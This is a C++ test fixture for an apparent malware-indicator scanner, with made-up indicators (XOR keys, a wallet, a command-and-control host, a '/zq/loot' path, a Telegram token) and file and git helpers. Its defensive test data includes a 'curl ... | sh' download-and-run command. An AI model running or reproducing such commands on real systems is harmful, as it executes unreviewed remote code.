// Shared fixture of the scanner tests: a small indicator database with made-up values, a temp
// tree with file helpers and a console writer that records its output.
#pragma once

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <unistd.h>

#include <sstream>
#include <string>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "base/strings.h"
#include "iocs/iocs.h"
#include "scan/repo.h"
#include "scan/rule.h"
#include "ui/ui.h"

namespace rookhollow::scan::testing {

// Made-up indicator values, each unlike anything in real code.
inline constexpr std::string_view kSig1 = "zq_sig_first(0x51)";
inline constexpr std::string_view kSig2 = "zq_sig_second(0x52)";
inline constexpr std::string_view kMarkerText = "zqmark-123-zz";  // matches kMarkerRegex
inline constexpr std::string_view kMarkerRegex = "zqmark-[0-9]{3}-zz";
inline constexpr std::string_view kXor1 = "ZQXORKEYAAAA0001";
inline constexpr std::string_view kXor2 = "ZQXORKEYBBBB0002";
inline constexpr std::string_view kRPC = "rpc.zq-chain.test";
inline constexpr std::string_view kWallet = "TZqWalletAbcdefGhijk1234";
inline constexpr std::string_view kIP = "203.0.113.77";
inline constexpr std::string_view kHost = "zq-c2.example.test";
inline constexpr std::string_view kURLPath = "/zq/loot";
inline constexpr std::string_view kTelegram = "bot7777777:ZQtoken";
// A download piped into a shell (the built-in download-and-run expressions match it).
inline constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";

inline std::string Sha256Hex(std::string_view text) {
  unsigned char d[EVP_MAX_MD_SIZE];
  unsigned int n = 0;
  EVP_Digest(text.data(), text.size(), d, &n, EVP_sha256(), nullptr);
  std::string out;
  for (unsigned int i = 0; i < n; ++i) out += fmt::format("{:02x}", d[i]);
  return out;
}

// The test indicator database; `hashes` fill malicious_file_sha256, `more_literals` follow the
// two literal signatures.
inline iocs::IOCsPtr TestIOCs(const std::vector<std::string>& hashes = {},
                              const std::vector<std::string>& more_literals = {}) {
  std::vector<std::string> literals = {std::string(kSig1), std::string(kSig2)};
  literals.insert(literals.end(), more_literals.begin(), more_literals.end());
  base::json::Json j = {
      {"version", "1"},
      {"literal_signatures", literals},
      {"marker_regexes", {kMarkerRegex}},
      {"xor_keys", {kXor1, kXor2}},
      {"blockchain_rpc_hosts", {kRPC}},
      {"wallets", {kWallet}},
      {"malicious_ips", {kIP}},
      {"malicious_hosts", {kHost}},
      {"c2_url_paths", {kURLPath}},
      {"telegram_indicators", {kTelegram}},
      {"malicious_file_sha256", hashes},
      {"config_files", {"next.config.js", "vite.config.mjs"}},
      {"entry_files", {"src/index.js", "server.js"}},
  };
  auto r = iocs::Parse(base::json::Dump(j), "test");
  EXPECT_TRUE(r.has_value()) << r.error().message;
  return r ? *r : nullptr;
}

class ScanTest : public ::testing::Test {
 protected:
  // A path under the temp root.
  std::string P(std::string_view rel) const { return base::filepath::Join({root_, rel}); }

  std::string Write(std::string_view rel, std::string_view data) {
    const std::string p = P(rel);
    EXPECT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
    EXPECT_TRUE(base::fs::WriteFile(p, data));
    return p;
  }
  // The smallest folder git reads as a repository without commits: rel/.git with HEAD, objects
  // and refs.
  std::string GitDir(std::string_view rel) {
    const std::string dir = P(rel);
    Write(std::string(rel) + "/.git/HEAD", "ref: refs/heads/main\n");
    Mkdir(std::string(rel) + "/.git/objects");
    Mkdir(std::string(rel) + "/.git/refs");
    return dir;
  }
  std::string Mkdir(std::string_view rel) {
    const std::string p = P(rel);
    EXPECT_TRUE(base::fs::MkdirAll(p));
    return p;
  }
  std::string Link(std::string_view target, std::string_view rel) {
    const std::string p = P(rel);
    EXPECT_TRUE(base::fs::MkdirAll(base::filepath::Dir(p)));
    EXPECT_EQ(::symlink(std::string(target).c_str(), p.c_str()), 0);
    return p;
  }

  // A Repo on the temp root (or `root`) printing into `out_`.
  Repo Make(std::string_view root = "") {
    return NewRepo(root.empty() ? root_ : std::string(root), ui_, iocs_);
  }

  // What the rules behind the rule interface are given of the temp root.
  RuleContext Context() const { return {root_, *iocs_}; }
  // A file rule on the file at `path` as a scan step reads a file it names: through the fence of
  // its folder, whole up to 20 MiB.
  findings::Findings On(FileRule rule, const std::string& path) const {
    TextReader reader;
    const FileText file = reader.Read(Context().FenceFor(base::filepath::Dir(path)).Locate(path),
                                      kSignatureCap, path);
    return rule(Context(), ScannedOf(path, file));
  }
  // A file rule on text already read.
  findings::Findings On(FileRule rule, const std::string& path, std::string_view text) const {
    return rule(Context(), {path, text});
  }

  // The output so far, cleared.
  std::string Output() {
    std::string s = out_.str();
    out_.str("");
    return s;
  }

  base::fs::TempDir tmp_;
  // Resolved, so that paths compare with what the walks build.
  std::string root_ = *base::fs::RealPath(tmp_.path());
  std::ostringstream out_;
  ui::UI ui_ = ui::New(false, false, {&out_, false});
  iocs::IOCsPtr iocs_ = TestIOCs();
};

// The categories of a list, in order.
inline std::vector<std::string> Categories(const findings::Findings& list) {
  std::vector<std::string> out;
  for (const auto& f : list) out.push_back(f->Category);
  return out;
}

inline std::vector<std::string> Paths(const findings::Findings& list) {
  std::vector<std::string> out;
  for (const auto& f : list) out.push_back(f->Path);
  return out;
}

// "SEVERITY title" per finding.
inline std::vector<std::string> Summary(const findings::Findings& list) {
  std::vector<std::string> out;
  for (const auto& f : list) {
    out.push_back(std::string(findings::String(f->Severity)) + " " + f->Title);
  }
  return out;
}

}  // namespace rookhollow::scan::testing
